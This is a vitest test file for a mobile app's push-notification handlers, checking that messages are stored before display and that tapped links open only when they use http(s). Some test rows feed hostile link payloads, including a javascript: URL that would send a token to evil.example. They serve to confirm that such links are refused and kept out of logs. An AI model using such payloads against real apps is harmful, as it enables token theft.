/*
 * Drives the foreground push handler and the two tap handlers with a fake platform and a temporary
 * notification store. What happens is collected in shared arrays: events for shown notifications
 * and opened links, pushed for pages, logs for debug lines. The arrays start empty in each test,
 * and the assertions compare them with the effects expected of a message or a tap. Pushed pages
 * are recorded, not drawn.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { navigatorKey, type NavigatorHandle, type PageBuilder } from '../kit/navigator';
import { setLogSink } from '../core/log';
import type { Platform } from '../platform/platform';
import type { LocalNotification } from '../platform/ports';
import { NotificationStorage } from '../services/notification_storage';
import { useTempNotificationStore, type TempStore } from '../services/testing/temp_store';
import { foregroundPushHandler, onNotificationTap, openedNotificationHandler } from './push_intake';

// The tap tests only need to see a page pushed, so a component that draws nothing replaces the
// history screen, which the tap code imports on demand.
vi.mock('../notifications/notification_history_screen', () => ({
  NotificationHistoryScreen: () => null,
}));

let store: TempStore;
let logs: string[];
let restoreLog: () => void;
let events: string[];
let pushed: PageBuilder[];

function fakePlatform(show?: (n: LocalNotification) => Promise<void>): Platform {
  return {
    localNotifications: {
      async initialize() {},
      show:
        show ??
        (async (n) => {
          // Counting the rows at the moment of showing proves the order: 1 means the message was
          // stored before it was shown.
          const stored = (await NotificationStorage.getAllNotifications()).length;
          events.push(`show ${n.id} ${n.title}/${n.body} [${n.payload}] after ${stored} stored`);
        }),
    },
    links: {
      async open(url: string) {
        events.push(`open ${url}`);
      },
    },
  } as unknown as Platform;
}

function attachNavigator(): void {
  navigatorKey.current = {
    push: (p: PageBuilder) => pushed.push(p),
    replace() {},
    clearTo() {},
    pop() {},
    depth: 1,
  } satisfies NavigatorHandle;
}

beforeEach(() => {
  store = useTempNotificationStore();
  logs = [];
  events = [];
  pushed = [];
  restoreLog = setLogSink((l) => logs.push(l));
  // This ref is module state that outlives a test; left set, it would let the test without a
  // navigator push a page.
  navigatorKey.current = null;
});

afterEach(() => {
  restoreLog();
  store.remove();
  navigatorKey.current = null;
  vi.useRealTimers();
});

/** Lets the tap callback (which returns nothing) and the lazy history page finish. */
const settle = () => new Promise((r) => setTimeout(r, 20));

describe('the foreground push handler', () => {
  it('stores the message, then shows it', async () => {
    // Only Date is faked: the id taken from the clock becomes predictable while real timers keep
    // running.
    vi.useFakeTimers({ toFake: ['Date'] });
    vi.setSystemTime(1_700_000_123_456);
    const platform = fakePlatform();
    await foregroundPushHandler(platform, {
      data: { title: 'A', body: 'B', url: 'https://x.example/' },
      notification: { title: 'X' },
    });
    // The id is the clock in whole seconds: 1700000123456 ms gives 1700000123. The title is A from
    // data, not X from the notification part.
    expect(events).toEqual(['show 1700000123 A/B [https://x.example/] after 1 stored']);
    expect(logs).toContain('💾 Notifikacija sačuvana: A');
  });

  it('two messages in the same second: two rows, one notification id', async () => {
    vi.useFakeTimers({ toFake: ['Date'] });
    vi.setSystemTime(1_700_000_000_100);
    const ids: number[] = [];
    const platform = fakePlatform(async (n) => void ids.push(n.id));
    await foregroundPushHandler(platform, { data: { title: 'one' } });
    // 800 ms later but still within the same second, so both ids come to 1700000000, while the
    // store must keep two rows.
    vi.setSystemTime(1_700_000_000_900);
    await foregroundPushHandler(platform, { data: { title: 'two' } });
    expect(ids).toEqual([1_700_000_000, 1_700_000_000]);
    expect((await NotificationStorage.getAllNotifications()).map((r) => r.title)).toEqual([
      'two',
      'one',
    ]);
  });

  it('a message that cannot be read is logged and the next one is handled', async () => {
    const platform = fakePlatform();
    await foregroundPushHandler(platform, { data: { title: 5 } });
    await foregroundPushHandler(platform, { data: {} });
    expect(logs).toContain(
      '⚠️ Push poruka nije obrađena: BadPushMessage: data "title" is not a text',
    );
    // The unreadable message left no row; the single row belongs to the empty message, which was
    // given a default title.
    expect((await NotificationStorage.getAllNotifications()).map((r) => r.title)).toEqual([
      'Serravia',
    ]);
  });

  it('a notification that cannot be shown stays stored and is logged', async () => {
    const platform = fakePlatform(async () => {
      throw new Error('permission denied');
    });
    // Storing comes before showing, so the row already exists when show throws, and the handler
    // logs the error instead of rejecting.
    await foregroundPushHandler(platform, { data: { title: 'kept' } });
    expect((await NotificationStorage.getAllNotifications()).map((r) => r.title)).toEqual(['kept']);
    expect(logs.at(-1)).toBe('⚠️ Push poruka nije obrađena: Error: permission denied');
  });
});

describe('taps', () => {
  it.each([
    ['the tap callback', (p: Platform, url: string) => onNotificationTap(p, url)],
    [
      'the opened-notification handler',
      (p: Platform, url: string) => openedNotificationHandler(p, { data: { url } }),
    ],
  ])('%s opens an http(s) link and not the history', async (_name, tap) => {
    attachNavigator();
    await tap(fakePlatform(), 'https://serravia.example/report');
    await settle();
    expect(events).toEqual(['open https://serravia.example/report']);
    expect(pushed).toHaveLength(0);
  });

  // A null payload is turned into an empty string, and a scheme other than http or https yields no
  // link, so all four rows end at the history page.
  it.each([
    ['an empty payload', ''],
    ['no payload', null],
    ['a javascript: link', 'javascript:alert(1)'],
    ['an intent: link', 'intent://x#Intent;end'],
  ])('the tap callback with %s opens the history', async (_name, payload) => {
    attachNavigator();
    onNotificationTap(fakePlatform(), payload);
    await settle();
    expect(events).toEqual([]);
    expect(pushed).toHaveLength(1);
    pushed[0]();
  });

  it('the opened-notification handler without a url pushes a new history page every time', async () => {
    attachNavigator();
    // This handler awaits the lazy import and the push, so the count needs no settling first.
    await openedNotificationHandler(fakePlatform(), { data: {} });
    // An empty url counts like a missing one, and a history page that is already open is not
    // reused: two taps, two pages.
    await openedNotificationHandler(fakePlatform(), { data: { url: '' } });
    expect(pushed).toHaveLength(2);
  });

  it('does nothing while no navigator is attached (the loading view)', async () => {
    // Both handlers stop at the null ref, before the history screen is imported.
    onNotificationTap(fakePlatform(), '');
    await openedNotificationHandler(fakePlatform(), { data: {} });
    await settle();
    expect(pushed).toHaveLength(0);
    expect(events).toEqual([]);
  });

  it('logs a refused link scheme without its text', async () => {
    attachNavigator();
    onNotificationTap(fakePlatform(), 'javascript:fetch("https://evil.example/?t="+token)');
    await settle();
    // Comparing the whole array also proves that no other line carries the link's text; only its
    // scheme is logged.
    expect(logs).toEqual(['⚠️ Link iz notifikacije nije otvoren (scheme "javascript:")']);
  });
});
